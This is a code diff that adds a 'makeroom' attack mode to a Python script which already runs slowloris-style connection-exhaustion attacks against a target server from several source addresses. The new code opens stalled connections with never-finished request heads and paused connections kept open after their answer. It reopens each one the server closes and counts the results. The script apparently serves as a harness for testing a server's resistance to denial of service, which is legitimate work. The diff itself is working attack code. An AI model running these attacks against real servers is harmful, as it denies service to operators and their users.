@@ -16,12 +16,19 @@ attack runs until --lifetime seconds have passed or the process is ended.
              handshake is answered (at most 200 an address)
   longpath   4 connections an address to --target, each sending requests for
              a path of 15 KB, one after another
+  makeroom   --stalled connections an address to --target whose request head
+             never ends and --paused ones kept open after the answer to their
+             request for --path; a new one is opened at once for each that
+             the server closes, and the last line "figures: ..." says how
+             many the server closed
 
 A line "ready" comes once every address serves or has started its attack."""
 
 import argparse
 import base64
 import os
+import selectors
+import signal
 import socket
 import socketserver
 import threading
@@ -181,6 +188,81 @@ def longpath_attack(address, target, args, deadline):
         worker.join()
 
 
+class RoomFigures:
+    """What the makeroom attack's threads saw, summed over them."""
+
+    def __init__(self):
+        self.lock = threading.Lock()
+        self.start = time.time()
+        self.counts = {"opened": 0, "answered": 0, "paused closed": 0, "stalled closed": 0, "refused": 0}
+
+    def add(self, what):
+        with self.lock:
+            self.counts[what] += 1
+
+    def line(self):
+        seconds = max(time.time() - self.start, 0.001)
+        c = self.counts
+        return ("figures: makeroom opened %d (%.0f a second); the server closed %d paused after their answer "
+                "(%.0f a second) and %d stalled (%.0f a second); %d failed to connect" %
+                (c["opened"], c["opened"] / seconds, c["paused closed"], c["paused closed"] / seconds,
+                 c["stalled closed"], c["stalled closed"] / seconds, c["refused"]))
+
+
+ROOM = RoomFigures()
+
+
+def makeroom_attack(address, target, args, deadline):
+    whole = request(args.path, target[0])
+    stalled_head = whole[:len(whole) // 2]
+    selector = selectors.DefaultSelector()
+
+    def open_one(kind):
+        sock = socket.socket(socket.AF_INET, socket.SOCK_STREAM)
+        sock.settimeout(2)
+        try:
+            sock.bind((address, 0))
+            sock.connect(target)
+            sock.sendall(stalled_head if kind == "stalled" else whole)
+        except OSError:
+            sock.close()
+            ROOM.add("refused")
+            time.sleep(0.05)
+            return False
+        ROOM.add("opened")
+        sock.setblocking(False)
+        selector.register(sock, selectors.EVENT_READ, {"kind": kind, "answered": False})
+        return True
+
+    wanted = ["stalled"] * args.stalled + ["paused"] * args.paused
+    for kind in wanted:
+        open_one(kind)
+    while time.time() < deadline:
+        for key, _ in selector.select(timeout=0.2):
+            sock, state = key.fileobj, key.data
+            try:
+                data = sock.recv(65536)
+            except BlockingIOError:
+                continue
+            except OSError:
+                data = b""
+            if data:
+                if not state["answered"]:
+                    state["answered"] = True
+                    ROOM.add("answered")
+                continue
+            selector.unregister(sock)
+            sock.close()
+            if state["kind"] == "stalled":
+                ROOM.add("stalled closed")
+            elif state["answered"]:
+                ROOM.add("paused closed")
+            while time.time() < deadline and not open_one(state["kind"]):
+                pass
+    for key in list(selector.get_map().values()):
+        key.fileobj.close()
+
+
 class CastDescription(socketserver.StreamRequestHandler):
     body = None
 
@@ -212,7 +294,7 @@ def castdesc_serve(addresses, deadline):
 
 
 ATTACKS = {"keepalive": keepalive_attack, "slowloris": slowloris_attack, "noread": noread_attack,
-           "wsclose": wsclose_attack, "longpath": longpath_attack}
+           "wsclose": wsclose_attack, "longpath": longpath_attack, "makeroom": makeroom_attack}
 
 
 def main():
@@ -220,7 +302,9 @@ def main():
     parser.add_argument("mode", choices=["castdesc"] + sorted(ATTACKS))
     parser.add_argument("--address", required=True, action="append", help="a source address (repeatable)")
     parser.add_argument("--target", default="", help="host:port of the attacked server")
-    parser.add_argument("--path", default="/", help="the path asked for by noread")
+    parser.add_argument("--path", default="/", help="the path asked for by noread and makeroom")
+    parser.add_argument("--stalled", type=int, default=2, help="stalled connections an address (makeroom)")
+    parser.add_argument("--paused", type=int, default=1, help="paused connections an address (makeroom)")
     parser.add_argument("--lifetime", type=float, default=60)
     args = parser.parse_args()
     deadline = time.time() + args.lifetime
@@ -231,11 +315,19 @@ def main():
     target = (host, int(port))
     workers = [threading.Thread(target=ATTACKS[args.mode], args=(address, target, args, deadline), daemon=True)
                for address in args.address]
+    if args.mode == "makeroom":
+        def finish(*_):
+            print(ROOM.line(), flush=True)
+            os._exit(0)
+
+        signal.signal(signal.SIGTERM, finish)
     for worker in workers:
         worker.start()
     print("ready", flush=True)
     for worker in workers:
         worker.join(max(0, deadline - time.time()) + 5)
+    if args.mode == "makeroom":
+        print(ROOM.line(), flush=True)
 
 
 if __name__ == "__main__":
